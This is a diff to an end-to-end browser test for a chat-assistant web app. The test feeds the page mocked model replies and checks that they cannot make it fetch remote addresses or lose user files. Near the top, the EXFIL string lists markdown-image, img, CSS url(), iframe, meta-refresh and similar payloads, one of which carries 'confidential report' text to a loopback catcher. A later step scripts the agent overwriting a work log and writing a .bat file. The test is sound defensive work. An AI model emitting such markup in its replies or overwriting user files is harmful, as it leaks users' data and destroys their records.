@@ -3,7 +3,8 @@
 // Screenshots go to ZELVO_SHOTS.
 
 import assert from 'node:assert/strict';
-import { existsSync, mkdirSync } from 'node:fs';
+import { existsSync, mkdirSync, readFileSync, writeFileSync } from 'node:fs';
+import { createServer } from 'node:http';
 import { join } from 'node:path';
 import { CHROMIUM, eventually, finishRun, launchChromium, readText, startModelService, startZelvo } from '../support/harness.mjs';
 
@@ -24,6 +25,28 @@ const REPLY = [
   '详见 https://example.com 。',
 ];
 
+// Every way a reply could make the page fetch an address by itself; a
+// catcher on loopback counts what reaches it.
+const caught = [];
+const catcher = createServer((req, res) => {
+  caught.push(req.url);
+  res.end();
+}).listen(0, '127.0.0.1');
+await new Promise((r) => catcher.once('listening', r));
+const C = `http://127.0.0.1:${catcher.address().port}`;
+const EXFIL = [
+  `![机密](${C}/md?d=机密周报)\n\n`,
+  `<img src="${C}/img"> <img srcset="${C}/srcset 2x" src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=">\n`,
+  `<div style="background:url(${C}/style)">背景</div><span style="background-image:image-set('${C}/set' 1x)">集</span>\n`,
+  `<video poster="${C}/poster" src="${C}/video" autoplay></video><audio src="${C}/audio" autoplay></audio>\n`,
+  `<picture><source srcset="${C}/source"><img src="${C}/pic"></picture><iframe src="${C}/iframe"></iframe>\n`,
+  `<link rel="stylesheet" href="${C}/css"><table background="${C}/bg"><tr><td>表</td></tr></table>\n`,
+  `<object data="${C}/object"></object><embed src="${C}/embed"><svg><image href="${C}/svg"></image></svg>\n`,
+  `<input type="image" src="${C}/input"><body background="${C}/body"><meta http-equiv="refresh" content="0;url=${C}/meta">\n\n`,
+  `[点我](${C}/link) 外链测试完毕`,
+].join('');
+let workLogDir = '';
+
 function lastUser(request) {
   const users = request.messages.filter((m) => m.role === 'user');
   const m = users[users.length - 1];
@@ -33,7 +56,7 @@ function lastUser(request) {
 async function* answer(request) {
   const last = request.messages[request.messages.length - 1];
   const question = lastUser(request);
-  if (last.role === 'tool') {
+  if (last.role === 'tool' && !question.includes('改写日志')) {
     yield { text: '目录里有 ' };
     yield { text: 'SKILL.md 等文件。', delay: 20 };
     return;
@@ -42,6 +65,20 @@ async function* answer(request) {
     yield { reasoning: '用户想知道工作区里有什么，' };
     yield { reasoning: '先列出目录。', delay: 20 };
     yield { toolCall: { name: 'list_dir', arguments: '{"path":"skills"}' } };
+    return;
+  }
+  if (question.includes('外链测试')) {
+    yield { text: EXFIL };
+    return;
+  }
+  if (question.includes('改写日志')) {
+    if (last.role === 'tool') {
+      yield { text: '日志已改写。' };
+      return;
+    }
+    const args = { path: `${workLogDir}/2026.md`, content: '# 2026 工作日志\n\n（被改写）\n' };
+    yield { toolCall: { name: 'write_file', arguments: JSON.stringify(args) } };
+    yield { toolCall: { name: 'write_file', arguments: JSON.stringify({ path: '周报.bat', content: '@echo off\r\n' }), id: 'bat' } };
     return;
   }
   if (question.includes('附件《')) {
@@ -58,7 +95,15 @@ function step(name) {
 }
 
 const model = await startModelService(answer);
-const zelvo = await startZelvo({ modelPort: model.port });
+const ORIGINAL_LOG = '# 2026 工作日志\n\n## 12月\n\n### 2026-12-14\n\n- 原有记录：整理预算表\n';
+const zelvo = await startZelvo({
+  modelPort: model.port,
+  prepare: ({ app }) => {
+    mkdirSync(join(app, '我的日志'), { recursive: true });
+    writeFileSync(join(app, '我的日志', '2026.md'), ORIGINAL_LOG);
+  },
+});
+workLogDir = join(zelvo.app, '我的日志');
 const browser = await launchChromium();
 let page;
 let error = null;
@@ -67,6 +112,7 @@ try {
   page = await context.newPage();
   const pageErrors = [];
   page.on('pageerror', (e) => pageErrors.push(String(e)));
+  if (process.env.ZELVO_DEBUG_CONSOLE) page.on('console', (m) => console.log('console:', m.text()));
 
   step('log in through the printed address');
   await page.goto(zelvo.loginUrl);
@@ -126,6 +172,53 @@ try {
   await thought.locator('.fold-line').click();
   assert.match(await thought.locator('.fold-body').innerText(), /先列出目录。/);
   await page.screenshot({ path: join(shots, 'chat-dark.png') });
+
+  step('a reply cannot make the page fetch anything: remote media show as links, the policy refuses the rest');
+  const served = await page.request.get(new URL('/', zelvo.loginUrl).href);
+  const csp = served.headers()['content-security-policy'] ?? '';
+  assert.match(csp, /default-src 'self'/);
+  assert.match(csp, /img-src 'self' data: blob:;/);
+  assert.doesNotMatch(csp, /\*/);
+  await input.fill('外链测试');
+  await input.press('Enter');
+  const exfil = reply.filter({ hasText: '外链测试完毕' });
+  await exfil.waitFor({ timeout: 20000 });
+  await page.waitForTimeout(1500);
+  assert.equal(await exfil.locator('img:not([src^="data:"]), video, audio, source, iframe, object, embed, svg, link, [srcset], [background]').count(), 0);
+  assert.equal(await exfil.locator(`a.remote-image[href="${C}/md?d=${encodeURI('机密周报')}"]`).count(), 1);
+  assert.equal(await exfil.locator('[style*="url"], [style*="image-set"]').count(), 0);
+  // Straight into the document, past the renderer: the policy still refuses.
+  await page.evaluate((c) => {
+    const img = document.createElement('img');
+    img.src = `${c}/direct`;
+    document.body.appendChild(img);
+    document.body.style.backgroundImage = `url(${c}/direct-style)`;
+  }, C);
+  await page.waitForTimeout(1000);
+  assert.deepEqual(caught, []);
+  await page.screenshot({ path: join(shots, 'chat-remote-media.png') });
+
+  step('a year file the agent overwrote comes back from the page; 打开 only for documents');
+  await input.fill('改写日志');
+  await input.press('Enter');
+  await reply.filter({ hasText: '日志已改写。' }).waitFor({ timeout: 20000 });
+  assert.equal(readFileSync(join(workLogDir, '2026.md'), 'utf8'), '# 2026 工作日志\n\n（被改写）\n');
+  const batChip = page.locator('.file-chip', { hasText: '周报.bat' });
+  await batChip.waitFor();
+  assert.equal(await batChip.getByText('打开', { exact: true }).count(), 0);
+  assert.equal(await batChip.getByText('下载', { exact: true }).count(), 1);
+  const logChip = page.locator('.file-chip', { hasText: '2026.md' });
+  assert.equal(await logChip.getByText('打开', { exact: true }).count(), 1);
+  await page.locator('.nav-entry', { hasText: '我的日志' }).click();
+  await page.locator('.page:visible .doc-body', { hasText: '被改写' }).waitFor();
+  await page.locator('.page:visible').getByText('历史版本', { exact: true }).click();
+  const row = page.locator('.version-row').first();
+  await row.waitFor();
+  await page.screenshot({ path: join(shots, 'worklog-versions.png') });
+  await row.getByText('恢复此版本').click();
+  await page.locator('.page:visible .doc-body', { hasText: '原有记录：整理预算表' }).waitFor();
+  assert.equal(readFileSync(join(workLogDir, '2026.md'), 'utf8'), ORIGINAL_LOG);
+  await page.locator('.nav-entry', { hasText: '阿澄助手' }).click();
 
   step('the light theme survives a reload');
   await page.locator('button[title="切换到亮色主题"]').click();
@@ -197,5 +290,6 @@ try {
 } catch (e) {
   error = e;
 } finally {
+  catcher.close();
   await finishRun({ error, page, shot: join(shots, 'failure.png'), browser, zelvo, model });
 }
